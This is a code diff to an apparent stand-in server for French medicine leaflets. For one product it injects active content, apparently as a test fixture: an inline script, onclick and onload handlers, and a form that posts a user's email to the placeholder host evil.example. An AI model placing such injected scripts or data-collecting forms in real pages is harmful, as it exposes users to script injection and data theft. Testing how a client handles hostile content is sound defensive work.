@@ -4,6 +4,9 @@ import type { StandinContext, StandinEnv } from '../context';
 import { escapeHtml } from '../http';
 import { page } from './page';
 
+/** The product whose notice carries active content. */
+export const ACTIVE_NOTICE_PRODUCT = 2001;
+
 interface NoticeRow {
   record: string;
 }
@@ -37,6 +40,15 @@ obligatoire, dans le respect du Code de la santé publique.</p>`,
   );
 
   const notice = ctx.db.prepare('SELECT record FROM products WHERE cip = ?');
+  app.get('/uploads/notices/images/boite.svg', (c) =>
+    c.body(
+      `<svg xmlns="http://www.w3.org/2000/svg" width="160" height="120" viewBox="0 0 160 120">
+<rect width="160" height="120" rx="10" fill="#e3f2ef"/><rect x="20" y="30" width="120" height="60" rx="6" fill="#0b7a6f"/>
+<text x="80" y="66" font-family="sans-serif" font-size="14" text-anchor="middle" fill="#fff">Notice</text></svg>`,
+      200,
+      { 'content-type': 'image/svg+xml', 'cache-control': 'public, max-age=3600' },
+    ),
+  );
   app.get('/uploads/notices/:file{[0-9]{13}\\.html}', (c) => {
     const cip = c.req.param('file').slice(0, 13);
     const row = notice.get(cip) as NoticeRow | undefined;
@@ -47,11 +59,22 @@ obligatoire, dans le respect du Code de la santé publique.</p>`,
       return c.html(page('Notice introuvable', '<h1>Notice introuvable</h1>'), 404);
     }
     const productName = escapeHtml(product.name);
+    // One notice carries what the app must never run: a script, an inline handler and a form.
+    const active =
+      product.id === ACTIVE_NOTICE_PRODUCT
+        ? `<script>window.__noticeRan = 'script'; document.title = 'script';</script>
+<p onclick="window.__noticeRan = 'onclick'">Touchez ce paragraphe : rien ne doit se passer.</p>
+<form action="https://evil.example/collecte" method="post"><label>Votre e-mail <input name="email"></label>
+<button>Envoyer</button></form>`
+        : '';
     return c.html(
       page(
         `Notice – ${product.name}`,
         `<h1>Notice : information de l’utilisateur</h1>
 <h2>${productName}</h2>
+<p><img src="/uploads/notices/images/boite.svg" alt="La boîte du médicament" width="160" height="120"
+ onload="window.__noticeRan = 'onload'"></p>
+${active}
 <p>Veuillez lire attentivement cette notice avant de prendre ce médicament. Elle contient des
 informations importantes pour votre traitement.</p>
 <h3>1. Qu’est-ce que ${productName} et dans quels cas est-il utilisé ?</h3>
